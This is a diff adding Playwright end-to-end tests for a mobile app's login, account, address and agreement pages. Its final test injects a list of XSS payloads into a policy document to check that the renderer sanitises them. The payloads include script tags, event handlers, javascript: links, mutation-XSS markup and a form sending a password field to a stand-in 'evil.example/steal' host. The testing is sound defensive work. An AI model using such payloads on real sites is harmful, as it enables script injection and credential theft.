@@ -47,8 +47,14 @@ async function nextMinute(page: Page): Promise<void> {
   expect((await page.request.post('/sandbox/clock/advance', { data: { ms: 61_000 } })).ok()).toBeTruthy()
 }
 
+/** Starts the app afresh at a page (a new load, not a hash change inside the running app). */
+async function startAt(page: Page, path: string): Promise<void> {
+  if (page.url() !== 'about:blank') await page.goto('about:blank')
+  await openApp(page, path)
+}
+
 async function openLogin(page: Page): Promise<ReturnType<typeof pageOf>> {
-  await openApp(page, 'pages/login/index')
+  await startAt(page, 'pages/login/index')
   const login = pageOf(page, 'pages/login/index')
   await expect(login).toBeVisible()
   return login
@@ -66,12 +72,26 @@ async function registerAtService(page: Page, phone: string, password: string): P
 
 async function loginByPassword(page: Page, phone: string, password: string): Promise<void> {
   const login = pageOf(page, 'pages/login/index')
-  await login.getByTestId('login-switch').click()
+  if ((await login.getByTestId('login-switch').textContent())?.includes('手机号密码登录')) await login.getByTestId('login-switch').click()
   await expect(login.getByTestId('login-switch')).toHaveText('手机号验证码登录')
   await login.getByTestId('login-phone').locator('input').fill(phone)
   await login.getByTestId('login-pwd').locator('input').fill(password)
-  await login.getByTestId('login-agree').click()
+  if (!(await login.getByTestId('login-agree').locator('.van-checkbox__icon--checked').count())) await login.getByTestId('login-agree').click()
   await login.getByTestId('login-submit').click()
+}
+
+/** Logs an account in at the service and puts the session where the app keeps it. */
+async function signInAs(page: Page, phone: string, password = 'abc123'): Promise<void> {
+  const res = await page.request.post('/prod-api/auth/login/person', { data: { phone, loginPwd: md5(password), tag: 1, registrationId: 'e2e' } })
+  const body = (await res.json()) as { code: number; data: { token: string; userInfo: unknown } }
+  expect(body.code).toBe(0)
+  const state = JSON.stringify(JSON.stringify({ userInfo: body.data.userInfo, token: body.data.token }))
+  await page.addInitScript((value) => {
+    if (!sessionStorage.getItem('e2e-signed-in')) {
+      localStorage.setItem('__GLOBAL_STORE', value)
+      sessionStorage.setItem('e2e-signed-in', '1')
+    }
+  }, state)
 }
 
 async function loginBySms(page: Page, phone: string): Promise<void> {
@@ -90,7 +110,7 @@ async function loginBySms(page: Page, phone: string): Promise<void> {
 }
 
 async function openSettings(page: Page): Promise<ReturnType<typeof pageOf>> {
-  await openApp(page, 'pages/system/index')
+  await startAt(page, 'pages/system/index')
   const settings = pageOf(page, 'pages/system/index')
   await expect(settings).toBeVisible()
   return settings
@@ -110,6 +130,7 @@ async function storedUser(page: Page): Promise<Record<string, unknown>> {
 
 test.describe('account, as a new user', () => {
   test('register, log in by code, certify, set the payment password, edit the profile, add an address, log out, log in by password', async ({ page }) => {
+    test.setTimeout(120_000)
     const phone = newPhone()
     const cardNo = newIdNumber()
 
@@ -283,5 +304,313 @@ test.describe('account, as a new user', () => {
     await loginByPassword(page, phone, 'abc123')
     await expect(page.getByTestId('tabbar')).toBeVisible()
     expect(await storedUser(page)).toMatchObject({ phone, nickName: '峡谷新星', isCertificate: 1, isPayPassWord: 1 })
+  })
+})
+
+test.describe('account, other ways in', () => {
+  test('a new WeChat account binds a phone in the popup, and logs straight in the next time', async ({ page }) => {
+    const phone = newPhone()
+    let login = await openLogin(page)
+    await login.getByTestId('login-wechat').click()
+    const sheet = page.getByTestId('sandbox-wechat-auth')
+    await expect(sheet).toBeVisible()
+    await sheet.getByTestId('sandbox-wechat-nickname').fill('山海旅人')
+    await shot(page, 'account-wechat-sheet')
+    await sheet.getByTestId('sandbox-wechat-allow').click()
+
+    const popup = page.getByTestId('bind-popup')
+    await expect(popup).toBeVisible()
+    await expect(page.locator('.qmv-popup').getByText('绑定手机号')).toBeVisible()
+    await page.locator('.van-overlay:visible').last().click({ position: { x: 20, y: 20 } })
+    await expect(popup).toBeVisible()
+    await popup.getByTestId('bind-phone').locator('input').fill(phone)
+    await nextMinute(page)
+    await popup.getByTestId('sms-code-button').click()
+    await expect(toastText(page, '验证码已发送')).toBeVisible()
+    await popup.getByTestId('sms-code-button').click()
+    await expect(toastText(page, '倒计时结束后再发送')).toBeVisible()
+    await expect(login.getByTestId('login-code').getByTestId('sms-code-button')).toHaveText('获取验证码')
+    await popup.getByTestId('bind-code').locator('input').fill(await lastSmsCode(page.request, phone))
+    await shot(page, 'account-wechat-binding')
+    await page.locator('.qmv-popup').getByRole('button', { name: '确 定' }).click()
+    await expect(page.getByTestId('tabbar')).toBeVisible()
+    expect(await storedUser(page)).toMatchObject({ phone, nickName: '山海旅人' })
+
+    // the next time, the bound identity logs in without the popup
+    await page.evaluate(() => localStorage.clear())
+    login = await openLogin(page)
+    await login.getByTestId('login-wechat').click()
+    await sheet.getByText('山海旅人').click()
+    await expect(sheet).toContainText(`已绑定 ${phone.slice(0, 3)}****${phone.slice(-4)}`)
+    await sheet.getByTestId('sandbox-wechat-allow').click()
+    await expect(page.getByTestId('tabbar')).toBeVisible()
+    expect(await storedUser(page)).toMatchObject({ phone })
+  })
+
+  test('WeChat missing or refusing says so', async ({ page }) => {
+    const login = await openLogin(page)
+    const sheet = page.getByTestId('sandbox-wechat-auth')
+    await login.getByTestId('login-wechat').click()
+    await sheet.getByText('按“未安装微信”回应').click()
+    await expect(toastText(page, '请安装微信客户端！')).toBeVisible()
+    await login.getByTestId('login-wechat').click()
+    await sheet.getByRole('button', { name: '拒绝' }).click()
+    await expect(toastText(page, '已取消微信授权')).toBeVisible()
+    await expect(page.getByTestId('bind-popup')).toBeHidden()
+  })
+
+  test('a closed account is offered for restoring at login', async ({ page }) => {
+    const phone = newPhone()
+    await registerAtService(page, phone, 'abc123')
+    await signInAs(page, phone)
+    const settings = await openSettings(page)
+    await settings.getByText('注销账号').click()
+    await confirmDialog(page, '继续操作，此帐号将会被注销，无法进行接发单操作，是否继续注销?')
+    await confirmDialog(page, '该账号已注销！')
+    const login = pageOf(page, 'pages/login/index')
+    await expect(login).toBeVisible()
+    expect(await stored(page)).toMatchObject({ token: '', userInfo: null })
+
+    await loginByPassword(page, phone, 'abc123')
+    await expect(dialog(page)).toContainText('该账号已注销，是否确定恢复！')
+    await shot(page, 'account-restore-prompt')
+    await dialog(page).getByRole('button', { name: '取消' }).click()
+    await expect(dialog(page)).toBeHidden()
+    await expect(login).toBeVisible()
+    expect((await stored(page)).token).toBe('')
+
+    await login.getByTestId('login-submit').click()
+    await confirmDialog(page, '该账号已注销，是否确定恢复！')
+    await expect(page.getByTestId('tabbar')).toBeVisible()
+    const again = await (await page.request.post('/prod-api/auth/login/person', { data: { phone, loginPwd: md5('abc123'), tag: 1, registrationId: 'e2e' } })).json()
+    expect(again.data.userInfo.isDelete).toBe(0)
+  })
+
+  test('one-click login by the phone number, with the authorisation page in the app look', async ({ page }) => {
+    const phone = newPhone()
+    const login = await openLogin(page)
+    await login.getByTestId('login-one-click').click()
+    const sheet = page.getByTestId('sandbox-one-click')
+    await expect(sheet).toBeVisible()
+    await expect(sheet).toContainText('岚跃')
+    await expect(sheet).toContainText('还没有账号?')
+    await expect(sheet).toContainText('────────  其他登录方式  ────────')
+    await expect(sheet.getByTestId('one-click-login')).toHaveText('一键登录')
+    await sheet.getByTestId('one-click-phone').fill(phone)
+    await sheet.getByTestId('one-click-login').click()
+    await expect(sheet.getByRole('alert')).toHaveText('请先阅读并同意服务条款')
+    await sheet.getByTestId('one-click-privacy').check()
+    await shot(page, 'account-one-click-sheet')
+    await sheet.getByTestId('one-click-login').click()
+    await expect(page.getByTestId('tabbar')).toBeVisible()
+    expect(await storedUser(page)).toMatchObject({ phone })
+  })
+
+  test('the added views lead on, and the sandbox switches answer as the carrier would', async ({ page }) => {
+    let login = await openLogin(page)
+    const sheet = page.getByTestId('sandbox-one-click')
+    await login.getByTestId('login-one-click').click()
+    await sheet.getByTestId('one-click-view-ljzc').click()
+    await expect(sheet).toBeHidden()
+    await expect(pageOf(page, 'pages/login/register')).toBeVisible()
+    await expect(pageOf(page, 'pages/login/index')).toHaveCount(0)
+
+    login = await openLogin(page)
+    await login.getByTestId('login-one-click').click()
+    await sheet.getByTestId('one-click-view-number').click()
+    await expect(sheet).toBeHidden()
+    await expect(pageOf(page, 'pages/login/index')).toBeVisible()
+
+    // without mobile data
+    login = pageOf(page, 'pages/login/index')
+    await login.getByTestId('login-one-click').click()
+    await sheet.getByTestId('one-click-mobile-data').uncheck()
+    await sheet.getByTestId('one-click-cancel').click()
+    await login.getByTestId('login-one-click').click()
+    await expect(toastText(page, '移动数据不可用，请使用账号密码登录')).toBeVisible()
+    await expect(sheet).toBeHidden()
+
+    // the daily limit of pre-logins: the login page reopens with the reason and repeats it
+    await page.evaluate(() => localStorage.setItem('__SANDBOX_ONE_CLICK', JSON.stringify({ preLoginCode: 7002, mobileData: true })))
+    await login.getByTestId('login-one-click').click()
+    await expect(toastText(page, '一键登录当日初始化次数达到上限,请稍后重试!')).toBeVisible()
+    await expect(page).toHaveURL(/str=/)
+    await expect(page.locator('.van-toast:visible')).toHaveCount(0, { timeout: 4000 })
+    await pageOf(page, 'pages/login/index').getByTestId('login-one-click').click()
+    await expect(toastText(page, '一键登录当日初始化次数达到上限,请稍后重试!')).toBeVisible()
+    await expect(sheet).toBeHidden()
+  })
+
+  test('a forgotten password is reset by code; the change from the settings ends in logout', async ({ page }) => {
+    const phone = newPhone()
+    await registerAtService(page, phone, 'abc123')
+    let login = await openLogin(page)
+    await login.getByTestId('login-switch').click()
+    await login.getByText('忘记密码？').click()
+    const forget = pageOf(page, 'pages/login/forget_pwd')
+    await expect(forget).toBeVisible()
+    await forget.getByTestId('pwd-phone').locator('input').fill(phone)
+    await nextMinute(page)
+    await forget.getByTestId('sms-code-button').click()
+    await expect(toastText(page, '验证码已发送')).toBeVisible()
+    await forget.getByTestId('pwd-code').locator('input').fill(await lastSmsCode(page.request, phone))
+    await forget.getByTestId('pwd-next').click()
+    await forget.getByTestId('pwd-new').locator('input').fill('new456')
+    await forget.getByTestId('pwd-repeat').locator('input').fill('new457')
+    await forget.getByTestId('pwd-submit').click()
+    await expect(toastText(page, '两次密码不一致，请重新输入密码')).toBeVisible()
+    await forget.getByTestId('pwd-repeat').locator('input').fill('new456')
+    await shot(page, 'account-forget-pwd')
+    await forget.getByTestId('pwd-submit').click()
+    await confirmDialog(page, '密码修改成功,请前往登录.')
+    login = pageOf(page, 'pages/login/index')
+    await expect(login).toBeVisible()
+    await expect(forget).toHaveCount(0)
+    await loginByPassword(page, phone, 'new456')
+    await expect(page.getByTestId('tabbar')).toBeVisible()
+
+    const settings = await openSettings(page)
+    await settings.getByText('登录密码管理').click()
+    const change = pageOf(page, 'pages/login/set_login_pwd')
+    await expect(change.getByTestId('masked-phone')).toHaveText(`${phone.slice(0, 3)}****${phone.slice(-4)}`)
+    await nextMinute(page)
+    await change.getByTestId('sms-code-button').click()
+    await expect(toastText(page, '验证码已发送')).toBeVisible()
+    await change.getByTestId('pwd-code').locator('input').fill(await lastSmsCode(page.request, phone))
+    await shot(page, 'account-set-login-pwd')
+    await change.getByTestId('pwd-next').click()
+    await change.getByTestId('pwd-new').locator('input').fill('789xyz')
+    await change.getByTestId('pwd-repeat').locator('input').fill('789xyz')
+    await change.getByTestId('pwd-submit').click()
+    await confirmDialog(page, '密码修改成功,请前往登录.')
+    await expect(pageOf(page, 'pages/login/index')).toBeVisible()
+    expect((await stored(page)).token).toBe('')
+    await loginByPassword(page, phone, '789xyz')
+    await expect(page.getByTestId('tabbar')).toBeVisible()
+  })
+
+  test('an address is edited in place and deleted', async ({ page }) => {
+    const phone = newPhone()
+    await registerAtService(page, phone, 'abc123')
+    await signInAs(page, phone)
+    await startAt(page, 'pages/system/address')
+    const list = pageOf(page, 'pages/system/address')
+    for (const [consignee, street] of [
+      ['王小明', '滨海大道1号'],
+      ['李四', '中山路2号'],
+    ] as const) {
+      await list.getByTestId('address-add').click()
+      const form = pageOf(page, 'pages/system/update_address')
+      await form.getByTestId('addr-consignee').locator('input').fill(consignee)
+      await form.getByTestId('addr-phone').locator('input').fill('13712345678')
+      await form.getByTestId('addr-region').click()
+      await page.getByTestId('region-picker').getByRole('button', { name: '确认' }).click()
+      await form.getByTestId('addr-address').locator('input').fill(street)
+      await form.getByTestId('addr-save').click()
+      await expect(form).toHaveCount(0, { timeout: 4000 })
+    }
+    const cards = list.getByTestId('address-card')
+    await expect(cards).toHaveCount(2)
+    await expect(cards.first()).toContainText('李四')
+    await expect(cards.first()).toContainText('默认')
+
+    await cards.nth(1).getByTestId('address-edit').click()
+    const form = pageOf(page, 'pages/system/update_address')
+    await expect(form.getByTestId('addr-consignee').locator('input')).toHaveValue('王小明')
+    await form.getByTestId('addr-address').locator('input').fill('滨海大道88号')
+    await form.getByTestId('addr-save').click()
+    await expect(form).toHaveCount(0, { timeout: 4000 })
+    await expect(cards).toHaveCount(2)
+    await expect(list).toContainText('滨海大道88号')
+
+    await cards.first().getByTestId('address-delete').click()
+    await confirmDialog(page, '是否确认删除该地址？')
+    await expect(toastText(page, '删除成功')).toBeVisible()
+    await expect(cards).toHaveCount(1)
+    await expect(cards.first()).toContainText('王小明')
+  })
+
+  test('the settings check for a new version and find none', async ({ page }) => {
+    const phone = newPhone()
+    await registerAtService(page, phone, 'abc123')
+    await signInAs(page, phone)
+    const settings = await openSettings(page)
+    await settings.getByText('版本更新').click()
+    const popup = page.getByTestId('no-new-version')
+    await expect(popup).toBeVisible()
+    await expect(popup).toContainText('暂无新版本')
+    await shot(page, 'account-no-new-version')
+    await popup.getByRole('button', { name: '关闭' }).click()
+    await expect(popup).toBeHidden()
+  })
+})
+
+test.describe('agreements and rules', () => {
+  test('the login links open the agreements at their code; an unknown code shows the first; the rule centre shows its rules', async ({ page }) => {
+    const login = await openLogin(page)
+    await login.getByText('《隐私政策》').click()
+    const agreements = pageOf(page, 'pages/system/privacy_agreement')
+    await expect(agreements.getByText('猜你想问')).toBeVisible()
+    await expect(agreements.getByTestId('document-tab')).toHaveCount(8)
+    await expect(agreements.locator('[aria-selected="true"]')).toHaveText('隐私政策')
+    await expect(agreements.getByTestId('document-content')).toContainText('我们如何收集和使用您的个人信息')
+    await shot(page, 'account-privacy-agreement')
+    await agreements.getByTestId('document-tab').filter({ hasText: '服务协议' }).click()
+    await expect(agreements.getByTestId('document-content')).toContainText('服务内容')
+    await page.goBack()
+    await login.getByText('《服务协议》').click()
+    await expect(pageOf(page, 'pages/system/privacy_agreement').locator('[aria-selected="true"]')).toHaveText('服务协议')
+
+    await startAt(page, 'pages/system/privacy_agreement?code=99')
+    await expect(pageOf(page, 'pages/system/privacy_agreement').locator('[aria-selected="true"]')).toHaveText('用户行为规范')
+
+    await startAt(page, 'pages/system/rule_center?code=2')
+    const rules = pageOf(page, 'pages/system/rule_center')
+    await expect(rules.locator('[aria-selected="true"]')).toHaveText('提现规则')
+    await expect(rules.getByTestId('document-tab')).toHaveCount(8)
+    await expect(rules.getByText('春节活动规则')).toHaveCount(0)
+    await shot(page, 'account-rule-center')
+  })
+
+  test('a hostile document renders harmless', async ({ page }) => {
+    const hostile = [
+      '<p onclick="window.__pwned=1">正文<script>window.__pwned=2</script>继续</p>',
+      '<img src="x" onerror="window.__pwned=3">',
+      '<a href="javascript:window.__pwned=4" data-testid="evil-link">脚本链接</a>',
+      '<a href="https://example.com/terms">外部链接</a>',
+      '<iframe src="javascript:parent.__pwned=5"></iframe>',
+      '<form action="https://evil.example/steal"><input name="pwd"><button>提交</button></form>',
+      '<div style="position:fixed;inset:0;z-index:99999;background:red">遮罩</div>',
+      '<svg><script>window.__pwned=6</script></svg>',
+      '<math><mtext><table><mglyph><style><img src=x onerror="window.__pwned=7">',
+      '<style>body{display:none}</style>',
+    ].join('')
+    const replaced = await (await page.request.post('/sandbox/documents', { data: { kind: 'agreements', documents: [{ code: 7, title: '服务协议', content: hostile }] } })).json()
+    try {
+      const dialogs: string[] = []
+      page.on('dialog', (d) => {
+        dialogs.push(d.message())
+        void d.dismiss()
+      })
+      await startAt(page, 'pages/system/privacy_agreement?code=7')
+      const text = pageOf(page, 'pages/system/privacy_agreement').getByTestId('rich-text')
+      await expect(text).toContainText('正文继续')
+      await expect(text).toContainText('遮罩')
+      await page.waitForTimeout(500)
+      await text.getByText('正文').click()
+      await text.getByText('脚本链接').click()
+      expect(await page.evaluate(() => (window as unknown as { __pwned?: number }).__pwned)).toBeUndefined()
+      expect(dialogs).toEqual([])
+      expect(await text.locator('script, iframe, form, input, style, svg, math').count()).toBe(0)
+      expect(await text.evaluate((el) => [...el.querySelectorAll('*')].flatMap((n) => [...n.attributes].map((a) => a.name)).filter((n) => n.startsWith('on')))).toEqual([])
+      await expect(text.locator('a[href]')).toHaveCount(1)
+      await expect(text.locator('a[href]')).toHaveAttribute('rel', 'noopener noreferrer nofollow')
+      const overlay = await text.getByText('遮罩').evaluate((el) => getComputedStyle(el).position)
+      expect(overlay).toBe('static')
+      await expect(page.getByText('猜你想问')).toBeVisible()
+      await shot(page, 'account-hostile-document')
+    } finally {
+      await page.request.post('/sandbox/documents', { data: { kind: 'agreements', documents: replaced.data } })
+    }
   })
 })
